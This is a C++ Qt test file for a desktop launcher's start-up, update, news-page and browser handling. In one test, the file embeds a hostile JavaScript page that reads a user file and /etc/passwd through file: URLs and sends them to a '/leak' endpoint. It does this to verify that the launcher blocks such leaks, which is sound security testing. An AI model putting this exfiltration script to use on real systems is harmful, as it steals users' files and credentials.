void TestLauncherProgram::showsStartUpBoxesInDarkLook()
{
    QFETCH(int, cause);
    QFETCH(QString, title);

    // Declared outside the branches, because the lock has to stay held until the child has met it.
    // In the other cases it stays null.
    std::unique_ptr<QLockFile> lock;
    if (cause == NoLauncherEntry) {
        QVERIFY(registry->clear());
    } else if (cause == LockTaken) {
        lock = takeLock();
        QVERIFY(lock);
    } else {
        // This cause only earns a warning, after which start-up goes on, while the other two end
        // the program. That is why the end of the test treats it apart.
        QVERIFY(TestFiles::write(NativeRegistry::filePath(NativeRegistry::InternetSettingsKey),
            "ProxyEnable=1\nProxyServer=proxy.corp.test:3128\n"));
    }
    QProcess* child = startLauncher({}, files->path());
    const quint32 box = xvfb.waitForWindow(title, child);
    QVERIFY(box);
    // No window of the launcher is open yet; the box still has the windows' background.
    QCOMPARE(xvfb.visibleWindowTitles(), QStringList { title });
    const QImage picture = xvfb.grab(box);
    QVERIFY(!picture.isNull());
    // Counts the pixels of exactly this grey and asks for more than half of the box, which leaves
    // room for text, icon and button. A box of 400 by 150 has 60000 pixels and needs over 30000 of
    // them.
    int background = 0;
    for (int y = 0; y < picture.height(); ++y) {
        for (int x = 0; x < picture.width(); ++x)
            background += picture.pixelColor(x, y) == QColor(41, 41, 41);
    }
    QVERIFY2(background > picture.width() * picture.height() / 2,
        qPrintable(QStringLiteral("%1 of %2 pixels")
                       .arg(background)
                       .arg(picture.width() * picture.height())));
    QVERIFY(xvfb.pressKey(box, QStringLiteral("Return")));
    // After the proxy warning the launcher goes on to its main window.
    if (cause == ProxyByHostName)
        QVERIFY(xvfb.closeWindow(xvfb.waitForWindow(MainTitle, child)));
    // The child ends with 0 only where it got past the box and its main window was closed by the
    // test.
    QCOMPARE(outcome(child), exited(cause == ProxyByHostName ? 0 : 1));
}

void TestLauncherProgram::opensNamedFileWhileMainWindowRuns()
{
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    const QString path = projectPath(QStringLiteral("scene one.zrm"));
    QVERIFY(writeProject(path, ProjectKind::Zip, QStringLiteral("1.2.03")));
    // The first instance is started without arguments and holds the lock for the whole test, so
    // the second can only end cleanly if opening a file does not depend on it.
    QProcess* first = startLauncher({}, files->path());
    const quint32 mainWindow = xvfb.waitForWindow(MainTitle, first);
    QVERIFY(mainWindow);

    QCOMPARE(run({ path }), exited(0));
    QCOMPARE(waitForEditorArguments(QStringLiteral("1.2.03")), asArgumentLines(path));
    // Opening the file must not disturb the running instance: it is still there afterwards and
    // closes normally.
    QCOMPARE(first->state(), QProcess::Running);
    QVERIFY(xvfb.closeWindow(mainWindow));
    QCOMPARE(outcome(first), exited(0));
}

void TestLauncherProgram::offersNewerLauncherBeforeNamedFile_data()
{
    QTest::addColumn<QString>("offered");
    QTest::addColumn<QString>("target");
    QTest::addColumn<bool>("updateWindow");

    const QString here = PlatformSettings::targetSystemName();
    // Picks a system name that is sure to differ from the present one, so that the row means the
    // same on each platform.
    const QString elsewhere
        = here == QLatin1String("win64") ? QStringLiteral("linux64") : QStringLiteral("win64");
    QTest::newRow("newer for this system") << QStringLiteral("0.4.0") << here << true;
    QTest::newRow("newer for another system only") << QStringLiteral("0.4.0") << elsewhere << false;
    QTest::newRow("the installed version") << InstalledLauncher << here << false;
}

void TestLauncherProgram::offersNewerLauncherBeforeNamedFile()
{
    QFETCH(QString, offered);
    QFETCH(QString, target);
    QFETCH(bool, updateWindow);

    // The document also holds an editor update in each row, so the outcome must hang on the
    // launcher's entry and not on there being any update.
    server->serve(UpdatePath, 200,
        updateDocument({ launcherUpdate(offered, target), editorUpdate(QStringLiteral("1.3.01")) }),
        JsonType);
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    const QString path = projectPath(QStringLiteral("scene one.zrm"));
    QVERIFY(writeProject(path, ProjectKind::Zip, QStringLiteral("1.2.03")));

    // Without a fitting offer the named file opens straight away and no window appears, so run()
    // can wait for the end without closing anything.
    if (!updateWindow) {
        QCOMPARE(run({ path }), exited(0));
        QCOMPARE(waitForEditorArguments(QStringLiteral("1.2.03")), asArgumentLines(path));
        return;
    }
    QStringList seen;
    QCOMPARE(runClosingWindow({ path }, UpdateTitle, &seen), exited(0));
    QCOMPARE(seen, QStringList { UpdateTitle });
    // The offer comes before the file, and closing its window ends the run: the project is not
    // opened afterwards and leaves no history entry.
    QVERIFY(!editorStarted(QStringLiteral("1.2.03")));
    QVERIFY(histories().isEmpty());
}

// A news page that the server never ends, nor the how-to page: the program gives both up within
// bounded memory and shows the copy kept from the last run.
void TestLauncherProgram::givesUpOnEndlessNewsPage()
{
    server->serve(NewsPath, 200, "<html><body><p>kept news</p></body></html>", "text/html");
    QCOMPARE(runClosingWindow({}, MainTitle), exited(0));
    const QString newsUrl = pageUrl(NewsPath);
    QVERIFY(storedCopy(newsUrl).contains("kept news"));
    server->serveGenerated(NewsPath, Q_INT64_C(1) << 40, LocalHttpServer::endlessNews, "text/html");
    server->serveGenerated(
        HowtoPath, Q_INT64_C(1) << 40, LocalHttpServer::endlessNews, "text/html");

    qint64 peak = 0;
    // Ever more of the page would have come in meanwhile.
    QCOMPARE(runShowingNewsCopy(&peak), exited(0));

    const QString log = logText();
    const int givenUp = log.indexOf(QRegularExpression(
        QStringLiteral("WebBrowserWidget::pageGivenUp: Page (larger than the limit of 4194304 "
                       "bytes|not loaded within 30 s): \\[%1\\]\n")
            .arg(QRegularExpression::escape(newsUrl))));
    const int failed = log.indexOf(
        QStringLiteral("WebBrowserWidget::loadFinished: Failed to load HTML: [%1]\n").arg(newsUrl));
    QVERIFY2(
        givenUp >= 0 && givenUp < failed && failed < log.indexOf(newsCopyShown()), qPrintable(log));
    QVERIFY(storedCopy(newsUrl).contains("kept news"));
#if !defined(__SANITIZE_ADDRESS__)
    // The sanitizer's own bookkeeping makes the figure meaningless there.
    QVERIFY2(peak > 0 && peak < 1024 * 1024, qPrintable(QStringLiteral("%1 KiB").arg(peak)));
#else
    Q_UNUSED(peak)
#endif
}

// News and how-to pages that send themselves to a dead address at once, and whose copy, shown as
// a local document, would open its own file there and send the user's files to the server, then
// go to the dead address again: the program shows each copy once, sends nothing and writes a few
// lines in 20 s.
void TestLauncherProgram::containsHostileNewsPage()
{
    const QString secret = home->path() + QStringLiteral("/secret.txt");
    QVERIFY(TestFiles::write(secret, "the user's secret"));
    const QByteArray hostile
        = QStringLiteral(
            "<html><body><p>hostile news</p><script>var dead = '%1';"
            "function send(text) { new Image().src = '%2?' + encodeURIComponent(text); }"
            "if (location.protocol === 'file:') {"
            " ['file://%3', 'file:///etc/passwd'].forEach(function (path) {"
            " var request = new XMLHttpRequest(); request.open('GET', path, false);"
            " request.send(); send(request.responseText); });"
            " location = dead;"
            "} else if (location.protocol === 'http:') { location = dead; }"
            "else { location = 'file://%4/00000002.html'; }</script></body></html>")
              .arg(LocalHttpServer::deadAddress(), server->url(QStringLiteral("/leak")), secret,
                  home->launcherFolder())
              .toUtf8();
    server->serve(NewsPath, 200, hostile, "text/html");
    server->serve(HowtoPath, 200, hostile, "text/html");

    QCOMPARE(runShowingNewsCopy(), exited(0));

    QCOMPARE(server->requestCount(QStringLiteral("/leak")), 0);
    const QStringList pageLines
        = logText().split(QLatin1Char('\n')).filter(QStringLiteral("WebBrowserWidget::"));
    QVERIFY2(pageLines.size() <= 40, qPrintable(QString::number(pageLines.size())));
}

// Pages whose script never ends: it is stopped, and the window then closes when the user asks.
void TestLauncherProgram::stopsEndlessPageScripts()
{
    const QByteArray endless
        = "<html><body><p>endless</p><script>for (;;) {}</script></body></html>";
    server->serve(NewsPath, 200, endless, "text/html");
    server->serve(HowtoPath, 200, endless, "text/html");
    QProcess* child = startLauncher({}, files->path());
    const quint32 window = xvfb.waitForWindow(MainTitle, child);
    QVERIFY(window);
    QVERIFY2(waitForLog(QStringLiteral("PageScriptWatchdog: Stopped a page script"), child),
        qPrintable(logText()));
    QVERIFY(xvfb.closeWindow(window));
    QCOMPARE(outcome(child), exited(0));
}

// A page that asks for a window again and again, over a link that covers it: the desktop's
// browser (a stand-in xdg-open first on PATH) opens that link once after the user's press through
// X, and never before.
void TestLauncherProgram::opensBrowserOnlyAfterUserPress()
{
    // Keeps a record of its runs under the name that the program looks for. Its folder is put
    // before the rest of PATH, so the desktop's own tool is not reached.
    const StandInProgram browser(files->filePath(QStringLiteral("bin/xdg-open")));
    QVERIFY(!browser.write().isEmpty());
    pathPrefix = QFileInfo(browser.path()).path();
    const QString href = QStringLiteral("http://www.maker.test/news/full.htm");
    // The launcher-update window shows the launcher's history page at once.
    server->serve(
        UpdatePath, 200, updateDocument({ launcherUpdate(QStringLiteral("0.4.0")) }), JsonType);
    // The link is fixed over the whole page, so a click anywhere on the background hits it. Each
    // tick asks for a new address, which keeps a cache from answering it, and goes with one
    // attempt to open a window. The "%" of "100%" has no digit after it, so arg() leaves it alone.
    server->serve(LauncherHistoryPath, 200,
        QStringLiteral("<html><body style=\"margin:0;background:%1\"><a href=\"%2\" "
                       "style=\"position:fixed;left:0;top:0;width:100%;height:100%\"></a>"
                       "<script>var count = 0; setInterval(function () { new Image().src = "
                       "'/tick?' + ++count; window.open('/elsewhere.htm'); }, 50);</script>"
                       "</body></html>")
            .arg(PageColour.name(), href)
            .toUtf8(),
        "text/html");
    const QString tick = QStringLiteral("/tick");
    QProcess* child = startLauncher({}, files->path());
    const quint32 window = xvfb.waitForWindow(UpdateTitle, child);
    QVERIFY(window);
    // Ticks prove that the script is running: 20 of them, at 50 ms each, mean about a second of
    // attempts to open windows. Without them, a page whose script never ran would pass the next
    // check.
    QVERIFY(QTest::qWaitFor([&] { return server->requestCount(tick) >= 20; }, 60000));
    QVERIFY(!browser.hasStarted());

    // The page is found by its colour, so the test need not know where the window places it.
    const QPoint page = centreOfColour(xvfb.grab(window), PageColour);
    QVERIFY(!page.isNull());
    QVERIFY(xvfb.click(window, page));
    QVERIFY(browser.waitForRun());
    // Counted from after the click, so that the script gets 20 more attempts. A press must allow
    // one opening and not unlock those that follow.
    const int clickedAt = server->requestCount(tick);
    QVERIFY(QTest::qWaitFor([&] { return server->requestCount(tick) >= clickedAt + 20; }, 60000));
    QVERIFY(browser.waitUntilNoneRuns());
    QCOMPARE(browser.runs(), QList<QStringList> { { href } });
    QVERIFY(xvfb.closeWindow(window));
    QCOMPARE(outcome(child), exited(0));
    // The user's click also names the address that the page is kept under.
    QVERIFY2(logText().contains(QStringLiteral("WebBrowserWidget::linkClicked: %1\n").arg(href)),
        qPrintable(logText()));
    // The address from window.open() was not handed to the browser, and the server shows that the
    // program did not fetch it by itself either.
    QCOMPARE(server->requestCount(QStringLiteral("/elsewhere.htm")), 0);
}

// On a network where only the proxy resolves outside names (the update server's and the maker's
// names resolve nowhere, and the proxy is the test's own server), an install that the user starts
// from the application page goes on to the version's history, which the proxy carries.
void TestLauncherProgram::installsWhereOnlyTheProxyResolvesNames()
{
    settings.insert(QStringLiteral("HTTP_PROXY"), server->hostAndPort());
    // Not loopback names: Qt sends no request for those through a proxy.
    settings.insert(QStringLiteral("ZARMOT_UPDATE_HOST"), QStringLiteral("update.zarmot.invalid"));
    settings.insert(QStringLiteral("ZARMOT_SITE_HOST"), QStringLiteral("www.zarmot.invalid"));
    // The layout whose places are clicked, whatever density the screen gives.
    settings.insert(QStringLiteral("QT_FONT_DPI"), QStringLiteral("96"));
    server->serve(EditorHistoryPath, 200, "<html><body>1.3.01</body></html>", "text/html");
    QProcess* child = startLauncher({}, files->path());
    const quint32 window = xvfb.waitForWindow(MainTitle, child);
    QVERIFY(window);
    // The install list is filled before the window is shown, and the page changes within the
    // handling of the first click, before the second one is read.
    QVERIFY(xvfb.click(window, ManageApplButton));
    QVERIFY(xvfb.click(window, InstallEditorButton));
    const quint32 list = xvfb.waitForWindow(UntitledWindowTitle, child);
    QVERIFY(list);
    QVERIFY(xvfb.click(list, FirstInstallListEntry));

    const QString history = QStringLiteral("Install editor (1.3.01)");
    QStringList titles;
    // Ends on the dialog, on a box instead or on the program's end; the check below tells which.
    (void)QTest::qWaitFor(
        [&] {
            titles = xvfb.visibleWindowTitles();
            return titles.contains(history) || titles.contains(QStringLiteral("error"))
                || child->state() == QProcess::NotRunning;
        },
        XvfbSession::TimeoutMs);
    QVERIFY2(titles.contains(history),
        qPrintable(QStringLiteral("showing: %1; boxes: %2")
                       .arg(titles.join(QStringLiteral(", ")), describe(shownBoxes()))));
    QVERIFY(QTest::qWaitFor(
        [&] { return server->requestCount(EditorHistoryPath) > 0; }, XvfbSession::TimeoutMs));
    QVERIFY(xvfb.closeWindow(xvfb.findWindow(history)));
    QVERIFY(QTest::qWaitFor([&] { return !xvfb.findWindow(history); }, XvfbSession::TimeoutMs));
    QVERIFY(xvfb.closeWindow(window));
    QCOMPARE(outcome(child), exited(0));
    QCOMPARE(shownBoxes(), QList<QStringList>());
    // Nothing but the proxy knows the server's name: it carried both fetches of the document.
    QCOMPARE(server->requestCount(UpdatePath), 2);
}

// The program itself names the libraries that every run loads; the windows' library, with
// QtWebKit, is loaded only to show one.
void TestLauncherProgram::loadsWebKitOnlyWithWindows()
{
    QProcess loader;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // With this variable set, the dynamic loader prints the libraries that the program needs and
    // ends without running it. No window opens and no server is asked, so a blocking wait will do
    // here.
    environment.insert(QStringLiteral("LD_TRACE_LOADED_OBJECTS"), QStringLiteral("1"));
    loader.setProcessEnvironment(environment);
    loader.start(program, QStringList());
    QVERIFY(loader.waitForFinished(XvfbSession::TimeoutMs));
    const QString libraries = QString::fromLocal8Bit(loader.readAllStandardOutput());
    // Shows that the listing really was made. An empty output would satisfy the next check on its
    // own.
    QVERIFY2(libraries.contains(QStringLiteral("libQt5Widgets")), qPrintable(libraries));
    QVERIFY2(!libraries.contains(QStringLiteral("WebKit")), qPrintable(libraries));
}

void TestLauncherProgram::failsToShowWindowsWithoutTheirLibrary_data()
{
    QTest::addColumn<bool>("newerLauncher");
    QTest::addColumn<bool>("namedFile");
    QTest::addColumn<bool>("foreignLibrary");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("locale");

    QTest::newRow("main window") << false << false << false << 1 << EnglishLocale;
    QTest::newRow("launcher-update window") << true << false << false << 1 << EnglishLocale;
    QTest::newRow("project opened from the command line")
        << false << true << false << 0 << EnglishLocale;
    // A library of another build that needs what this program lacks.
    QTest::newRow("main window, library of another build")
        << false << false << true << 1 << EnglishLocale;
    QTest::newRow("launcher-update window, library of another build")
        << true << false << true << 1 << EnglishLocale;
    // The log stays in English, the loader's reason too.
    QTest::newRow("main window, Japanese locale") << false << false << false << 1 << JapaneseLocale;
}

void TestLauncherProgram::failsToShowWindowsWithoutTheirLibrary()
{
    QFETCH(bool, newerLauncher);
    QFETCH(bool, namedFile);
    QFETCH(bool, foreignLibrary);
    QFETCH(int, exitCode);
    QFETCH(QString, locale);
    if (locale == JapaneseLocale && !speaksJapanese())
        QSKIP("No Japanese locale with the C library's Japanese messages here (scripts/setup.sh "
              "generates it)");
    this->locale = locale;

    program = files->filePath(QStringLiteral("alone/ZarmotLauncher"));
    QVERIFY(QDir().mkpath(QFileInfo(program).path()));
    QVERIFY(QFile::copy(QStringLiteral(ZARMOT_LAUNCHER_EXECUTABLE), program));
    if (foreignLibrary) {
        QVERIFY(QFile::copy(QStringLiteral(ZARMOT_FOREIGN_WINDOW_LIBRARY),
            QFileInfo(program).path() + QStringLiteral("/" ZARMOT_WINDOW_LIBRARY)));
    }
    if (newerLauncher) {
        server->serve(
            UpdatePath, 200, updateDocument({ launcherUpdate(QStringLiteral("0.4.0")) }), JsonType);
    }
    QVERIFY(installEditor(QStringLiteral("1.2.03")));
    const QString path = projectPath(QStringLiteral("scene one.zrm"));
    QVERIFY(writeProject(path, ProjectKind::Zip, QStringLiteral("1.2.03")));

    if (namedFile) {
        QCOMPARE(run({ path }), exited(exitCode));
        QCOMPARE(waitForEditorArguments(QStringLiteral("1.2.03")), asArgumentLines(path));
        return;
    }
    QCOMPARE(runAnsweringBox({}, ErrorTitle), exited(exitCode));
    QCOMPARE(shownBoxes(), FailureBox);
    const QString reason = foreignLibrary
        ? QStringLiteral("undefined symbol: zarmotWindowsOfAnotherBuild")
        : QStringLiteral("cannot open shared object file: No such file or directory");
    QVERIFY2(logText().contains(
                 QRegularExpression(QStringLiteral("main: Failed to load the windows: [^\n]*")
                     + QRegularExpression::escape(reason))),
        qPrintable(logText()));
}

QProcessEnvironment TestLauncherProgram::childEnvironment() const
{
    // The system environment carries the TestHome's HOME, XDG_* and ZARMOT_REGISTRY_DIR.
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    const char* const proxyVariables[] = { "HTTP_PROXY", "HTTP_PROXY_CREDENTIALS", "http_proxy",
        "HTTPS_PROXY", "https_proxy", "ALL_PROXY", "all_proxy", "NO_PROXY", "no_proxy" };
    for (const char* name : proxyVariables)
        environment.remove(QString::fromLatin1(name));
    // English texts whatever the machine's language, so that box titles are known, unless a test
    // asks for another language.
    environment.remove(QStringLiteral("LANGUAGE"));
    environment.insert(QStringLiteral("LC_ALL"), locale);
    environment.insert(
        QStringLiteral("XDG_RUNTIME_DIR"), files->filePath(QStringLiteral("runtime")));
    environment.insert(QStringLiteral("ZARMOT_UPDATE_HOST"), server->hostAndPort());
    // The box texts are not seen from outside: a plugin of the tests writes them down.
    environment.insert(QStringLiteral("QT_PLUGIN_PATH"), QStringLiteral(ZARMOT_TEST_PLUGIN_DIR));
    environment.insert(QStringLiteral("QT_QPA_GENERIC_PLUGINS"),
        QStringLiteral("zarmot-box-recorder:") + boxRecordPath());
    xvfb.addTo(environment);
    if (!pathPrefix.isEmpty())
        environment.insert(QStringLiteral("PATH"),
            pathPrefix + QLatin1Char(':') + environment.value(QStringLiteral("PATH")));
    for (auto setting = settings.cbegin(); setting != settings.cend(); ++setting)
        environment.insert(setting.key(), setting.value());
    return environment;
}

// Returns at once, without waiting for the process to be up; a program that cannot be started
// shows in outcome(). The result belongs to the children list, so callers must not delete it or
// use it after cleanup().
QProcess* TestLauncherProgram::startLauncher(
    const QStringList& arguments, const QString& workingDirectory)
{
    children.push_back(std::make_unique<QProcess>());
    QProcess* child = children.back().get();
    child->setProcessEnvironment(childEnvironment());
    child->setWorkingDirectory(workingDirectory);
    child->setProcessChannelMode(QProcess::MergedChannels);
    child->start(program, arguments);
    return child;
}

QString TestLauncherProgram::outcome(QProcess* child) const
{
    // The test's event loop runs meanwhile: the child may be waiting for the local server.
    const bool ended = QTest::qWaitFor(
        [child] { return child->state() == QProcess::NotRunning; }, XvfbSession::TimeoutMs);
    // The child is left running and is ended by cleanup(). The titles tell which window or box it
    // is waiting in.
    if (!ended)
        return QStringLiteral("still running, showing: ")
            + xvfb.visibleWindowTitles().join(QStringLiteral(", "));
    // Asked before the exit code, which means nothing for a process that never ran or that
    // crashed.
    if (child->error() == QProcess::FailedToStart)
        return QStringLiteral("failed to start");
    if (child->exitStatus() == QProcess::CrashExit)
        return QStringLiteral("crashed");
    return exited(child->exitCode());
}

// Suits only runs that end by themselves: one that shows a window or a box lasts until the time is
// up and is reported as still running.
QString TestLauncherProgram::run(const QStringList& arguments, const QString& workingDirectory)
{
    return outcome(
        startLauncher(arguments, workingDirectory.isEmpty() ? files->path() : workingDirectory));
}

QString TestLauncherProgram::runClosingWindow(
    const QStringList& arguments, const QString& title, QStringList* seen)
{
    QProcess* child = startLauncher(arguments, files->path());
    const quint32 window = xvfb.waitForWindow(title, child);
    // Taken before the window is closed, as the title would be gone afterwards.
    if (seen)
        *seen = xvfb.visibleWindowTitles();
    // No window gives the id 0. The failure comes back as text that cannot equal exited(), so the
    // caller's comparison fails and prints both what went wrong and how the child ended.
    if (!window || !xvfb.closeWindow(window))
        return QStringLiteral("window \"%1\" not closed, %2").arg(title, outcome(child));
    return outcome(child);
}

QString TestLauncherProgram::runAnsweringBox(const QStringList& arguments, const QString& title)
{
    QProcess* child = startLauncher(arguments, files->path());
    if (!xvfb.pressKeyInWindow(title, QStringLiteral("Return"), child))
        return QStringLiteral("box \"%1\" not answered, %2").arg(title, outcome(child));
    return outcome(child);
}

// Registers an editor whose executable is a recording script. The script is written even for a
// missing executable and removed again, so that the registered path is built in the same way and
// only the file is absent.
bool TestLauncherProgram::installEditor(const QString& version, bool withExecutable)
{
    RegistryProduct editor = RegistryFixture::editor(version);
    editor.editorPath = writeStandIn(QStringLiteral("editor-") + version);
    if (editor.editorPath.isEmpty() || (!withExecutable && !QFile::remove(editor.editorPath)))
        return false;
    return registry->add(editor);
}

QString TestLauncherProgram::writeStandIn(const QString& name) const
{
    return StandInProgram(standInPath(name)).write();
}

// The one place that turns a name into a file: "editor-1.2.03" becomes "editor-1.2.03.sh". The
// checks find an editor's record through the same name that installEditor() used.
QString TestLauncherProgram::standInPath(const QString& name) const
{
    return files->filePath(name + QStringLiteral(".sh"));
}

QByteArray TestLauncherProgram::waitForEditorArguments(const QString& version) const
{
    const StandInProgram editor(standInPath(QStringLiteral("editor-") + version));
    // The editor runs detached and may still be starting when the program has ended.
    if (!editor.waitForRun())
        return QByteArray();
    // Joins the arguments of all runs in turn, so a second start is seen as well: runs with /a and
    // /b give the lines /a and /b. An empty result means that no run ended in time.
    QByteArray lines;
    for (const QStringList& arguments : editor.runs()) {
        for (const QString& argument : arguments)
            lines += asArgumentLines(argument);
    }
    return lines;
}

// Tells the present state without waiting, so it says something only after the program, or the
// editor that was expected, has ended.
bool TestLauncherProgram::editorStarted(const QString& version) const
{
    return StandInProgram(standInPath(QStringLiteral("editor-") + version)).hasStarted();
}

// Writes a state file that names the version as the default editor, as the program's own
// state writer does.
bool TestLauncherProgram::setDefaultEditor(const QString& version) const
{
    if (!QDir().mkpath(home->launcherFolder()))
        return false;
    // To be called before the program starts, since it creates the state file that the program
    // will find.
    ApplInfo state(home->stateFile(), false);
    if (!state.createFile())
        return false;
    // The choice is put into the map before writeSelectedVersionInfo(), and updateFile() comes
    // last; its result decides whether the default editor counts as set.
    state.selectedVersions.insert(QStringLiteral("editor"),
        EditorInfo(QStringLiteral("editor"), QStringLiteral("release"), version));
    state.writeSelectedVersionInfo();
    return state.updateFile();
}

// Held by the test while a named file is opened: a run that reached for the lock would be
// refused and wait in a box instead of ending.
std::unique_ptr<QLockFile> TestLauncherProgram::takeLock() const
{
    // The program has not run yet, and QLockFile does not make missing folders.
    if (!QDir().mkpath(home->launcherFolder()))
        return nullptr;
    auto lock = std::make_unique<QLockFile>(lockPath());
    // A timeout of 0 tries once and gives up at once. Nothing else should hold the lock here, so
    // waiting could not help.
    if (!lock->tryLock(0))
        return nullptr;
    return lock;
}

// A folder whose name holds a space and a double quote.
QString TestLauncherProgram::projectFolder() const
{
    // Both characters break a path that goes through a command line without proper quoting, so
    // each test that opens a project checks this too.
    return files->filePath(QStringLiteral("my \"best\" work"));
}

QString TestLauncherProgram::projectPath(const QString& fileName) const
{
    return projectFolder() + QLatin1Char('/') + fileName;
}

// Makes a project of the given kind. The recorded version goes only into the zip and XML kinds;
// the other two have no place for it.
bool TestLauncherProgram::writeProject(
    const QString& path, ProjectKind kind, const QString& recorded) const
{
    switch (kind) {
    case ProjectKind::Zip:
        return ProjectFileMaker::writeZipProject(
            path, ProjectFileMaker::lastEditorVersion(recorded));
    case ProjectKind::Xml:
        return ProjectFileMaker::writeXmlProject(
            path, ProjectFileMaker::lastEditorVersion(recorded));
    case ProjectKind::Corrupt:
        // Begins as a zip file does and then breaks off, so a look at the first bytes is not
        // enough to find it broken.
        return TestFiles::write(path, QByteArray("PK\x03\x04 torn off here"));
    case ProjectKind::Fifo:
        return TestFiles::makeFifo(path);
    }
    // Reached only with a value outside the enum, as each case returns.
    return false;
}

QString TestLauncherProgram::boxRecordPath() const
{
    return files->filePath(QStringLiteral("boxes.jsonl"));
}

QString TestLauncherProgram::lockPath() const
{
    // Must stay the very file that the program locks; with another name the tests that hold the
    // lock would hold nothing that matters.
    return home->launcherFolder() + QStringLiteral("/ZarmotManager.lock");
}

QList<QStringList> TestLauncherProgram::shownBoxes() const
{
    return ProgramRecords::shownBoxes(boxRecordPath());
}

// Reads the whole file afresh on each call. It holds the lines of all runs in this home so far,
// not only those of the last one.
QString TestLauncherProgram::logText() const
{
    return QString::fromUtf8(
        TestFiles::read(home->launcherFolder() + QStringLiteral("/ZarmotLauncher.log")));
}

QJsonArray TestLauncherProgram::histories() const
{
    return home->stateSections().value(QStringLiteral("histories")).toArray();
}

QString TestLauncherProgram::updateUrl() const
{
    // Stored copies and log lines go by the full address with its query, while the server's
    // request counts go by the path alone.
    return server->url(UpdatePath) + QStringLiteral("?t=pe1");
}

QString TestLauncherProgram::pageUrl(const QString& path) const
{
    return server->url(path) + QStringLiteral("?t=pe1");
}

bool TestLauncherProgram::waitForLog(const QString& text, QProcess* child) const
{
    // The wait also stops when the child ends, as no more lines will come then. The log is read
    // once more because the wait counts as successful in that case too, whether or not the text is
    // there.
    return QTest::qWaitFor(
               [&] { return logText().contains(text) || child->state() == QProcess::NotRunning; },
               2 * XvfbSession::TimeoutMs)
        && logText().contains(text);
}

QString TestLauncherProgram::runShowingNewsCopy(qint64* peakKiB)
{
    QElapsedTimer running;
    running.start();
    QProcess* child = startLauncher({}, files->path());
    const quint32 window = xvfb.waitForWindow(MainTitle, child);
    if (!window || !waitForLog(newsCopyShown(), child))
        return QStringLiteral("no copy of the news page shown, %1; log:\n%2")
            .arg(outcome(child), logText());
    QTest::qWait(qMax<qint64>(0, 20000 - running.elapsed()));
    if (peakKiB)
        *peakKiB = ProcessMemory::peakKiBOf(child->processId());
    if (child->state() != QProcess::Running)
        return QStringLiteral("ended within 20 s, ") + outcome(child);
    if (!xvfb.closeWindow(window))
        return QStringLiteral("window not closed, ") + outcome(child);
    return outcome(child);
}

QString TestLauncherProgram::newsCopyShown() const
{
    return QStringLiteral(
        "OfflineFile::restoreOfflineFile: Contents is read from offline file: URL[%1]")
        .arg(pageUrl(NewsPath));
}

// The offline copy that the index names for the address; empty when there is none.
QByteArray TestLauncherProgram::storedCopy(const QString& url) const
{
    const QString folder = home->launcherFolder();
    const QJsonArray entries = QJsonDocument::fromJson(TestFiles::read(home->offlineIndexFile()))
                                   .object()
                                   .value(QStringLiteral("offlinefiles"))
                                   .toArray();
    for (const QJsonValue& value : entries) {
        const QJsonObject entry = value.toObject();
        // The first entry for the address decides. The comparison is exact, query included, so a
        // bare path finds nothing.
        if (entry.value(QStringLiteral("url")).toString() != url)
            continue;
        const int serialNo = entry.value(QStringLiteral("serial_no")).toInt();
        // The file is named by the serial number, filled up with zeros to eight digits: 12 gives
        // 00000012.html.
        return TestFiles::read(
            QStringLiteral("%1/%2.html").arg(folder).arg(serialNo, 8, 10, QLatin1Char('0')));
    }
    return QByteArray();
}

// The test itself opens no windows, so it runs with a QCoreApplication: that provides the event
// loop for server and processes and needs no display of its own. The moc file is included because
// the class with Q_OBJECT is declared in this source and not in a header.
QTEST_GUILESS_MAIN(TestLauncherProgram)
#include "tst_launcherprogram.moc"
